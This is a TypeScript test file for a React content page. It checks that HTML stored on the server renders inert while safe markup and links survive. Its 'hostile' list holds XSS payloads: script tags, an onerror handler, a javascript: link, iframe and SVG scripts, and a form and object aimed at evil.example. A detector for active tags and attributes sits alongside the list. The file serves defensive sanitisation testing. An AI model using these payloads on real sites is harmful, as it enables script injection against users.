/*
 * Shows stored HTML from a real server on the content page and checks that active markup does
 * nothing while ordinary markup survives. privacyPageWith replaces the stored body, renders the
 * page and returns the element holding the result, along with the list of requested URLs. The
 * first group then inspects that element for active parts and clicks through it; the others check
 * links, headings and the number of requests.
 */
import { render, screen, waitFor } from "@testing-library/react";
import { startServer } from "@zelmora/server/testing";
import { describe, expect, it, type TestContext } from "vitest";
import { MyApp } from "../../src/app";
import { ContentController } from "../../src/controllers/app/content_controller";
import { RestClient } from "../../src/network/rest_client";
import { Navigator } from "../../src/routing/navigator";
import { ControllerRegistry } from "../../src/routing/registry";
import { ContentPage } from "../../src/screens/app/content_page";
import { memoryAppConfig } from "../account/support";

/**
 * Each entry pairs a label with markup that would either set window.pwned when it runs or leave
 * behind an element or attribute that activeParts reports.
 */
const hostile: [string, string][] = [
  ["a script tag", "<script>window.pwned = 'script'</script>"],
  ["an image whose error handler runs code", `<img src="/missing.png" onerror="window.pwned = 'onerror'">`],
  ["a javascript: link", `<a href="javascript:window.pwned = 'link'">tap me</a>`],
  ["an iframe", `<iframe src="https://evil.example/" srcdoc="<script>parent.pwned = 1</script>"></iframe>`],
  ["a script inside an svg", "<svg><script>window.pwned = 'svg'</script><circle r='4'/></svg>"],
  ["a form posting elsewhere", `<form action="https://evil.example/"><input name="card"></form>`],
  [
    "a body handler",
    `<body onload="window.pwned = 'onload'"><p onclick="window.pwned = 'click'">hi</p></body>`,
  ],
  ["an object", `<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">`],
];

/** The privacy page of a real server whose stored body was replaced by `html`. */
async function privacyPageWith(t: TestContext, html: string) {
  const { app, apiUrl } = await startServer(t);
  // Written straight to the database, so the HTML reaches the page as given here. It has to happen
  // before rendering, because the page fetches its content once.
  await app.db.kysely.updateTable("contents").set({ content: html }).where("id", "=", 2).execute();
  const navigator = new Navigator(["/content_page"]);
  navigator.offAll("/content_page", [{ id: 2 }, { title: "Privacy Policy" }]);
  const registry = new ControllerRegistry(navigator);
  const { appConfig } = memoryAppConfig();
  const asked: string[] = [];
  // Notes each URL, then passes the call to the real fetch, so counting changes nothing about the
  // traffic.
  const counting: typeof fetch = (input, init) => {
    asked.push(String(input));
    return fetch(input, init);
  };
  const rest = new RestClient(apiUrl, counting);
  registry.put(ContentController, () => new ContentController({ rest, appConfig }));
  render(
    <MyApp
      navigator={navigator}
      registry={registry}
      routes={{ "/content_page": ContentPage }}
      bindBack={false}
    />,
  );
  // The body appears only after the server has answered, hence the wait with a longer limit than
  // the library's default.
  const body = await screen.findByTestId("content-html", {}, { timeout: 5000 });
  // The list is attached by reference, so requests made after this return still show up in it.
  return Object.assign(body, { asked });
}

/**
 * Lists what could run or load something below root, and an empty list is the passing result. An
 * image with an error handler gives "IMG@onerror". The link pattern ignores case and leading
 * spaces, and reports the whole value after the attribute name.
 */
function activeParts(root: HTMLElement): string[] {
  const found: string[] = [];
  for (const el of root.querySelectorAll("*")) {
    if (["SCRIPT", "IFRAME", "OBJECT", "EMBED", "FORM", "INPUT"].includes(el.tagName)) found.push(el.tagName);
    for (const attr of el.attributes) {
      if (attr.name.startsWith("on")) found.push(`${el.tagName}@${attr.name}`);
      if (/^\s*javascript:/i.test(attr.value)) found.push(`${el.tagName}@${attr.name}=${attr.value}`);
    }
  }
  return found;
}

describe("ContentPage", () => {
  it.for(hostile)("renders %s from the server inert", async ([, html], t) => {
    const scope = window as unknown as { pwned?: unknown };
    // The window is shared by the cases of this file, so a mark from an earlier one must be
    // removed first.
    delete scope.pwned;
    // The paragraphs on both sides must survive, so a page that simply dropped everything would
    // not pass.
    const body = await privacyPageWith(t, `<p>Before</p>${html}<p>After</p>`);
    expect(body.textContent).toContain("Before");
    expect(body.textContent).toContain("After");
    expect(activeParts(body)).toEqual([]);
    // Handlers such as onclick and javascript links act only when used, so inspecting the markup
    // alone would not exercise them.
    for (const el of body.querySelectorAll<HTMLElement>("a, p, img")) el.click();
    // Leaves time for late events, such as an image failing to load, before the mark is read.
    await new Promise((resolve) => setTimeout(resolve, 50));
    expect(scope.pwned).toBeUndefined();
  });

  it("keeps the page's own markup and opens its links outside the app", async (t) => {
    const body = await privacyPageWith(
      t,
      `<h2>Privacy Policy</h2><p>See <a href="https://example.com/terms">the terms</a>.</p><ul><li>one</li></ul>`,
    );
    expect(body.querySelector("h2")?.textContent).toBe("Privacy Policy");
    expect(body.querySelectorAll("li")).toHaveLength(1);
    const link = body.querySelector("a")!;
    // The stored markup has only the href; target and rel are added by the page. A new tab keeps
    // the app open, and noopener denies the opened page a handle on it.
    expect([link.getAttribute("href"), link.target, link.rel]).toEqual([
      "https://example.com/terms",
      "_blank",
      "noopener noreferrer",
    ]);
    expect(screen.getByTestId("content-title").textContent).toBe("Privacy Policy");
  });

  it("asks the server once per opening, not on every redraw", async (t) => {
    const body = await privacyPageWith(t, "<p>once</p>");
    await waitFor(() => expect(screen.getByTestId("content-html").textContent).toBe("once"));
    // A repeated request would come after the first display, so the test waits a little before
    // counting.
    await new Promise((resolve) => setTimeout(resolve, 200));
    expect(body.asked.map((url) => new URL(url).pathname)).toEqual(["/api/data/content/view/2"]);
  });
});
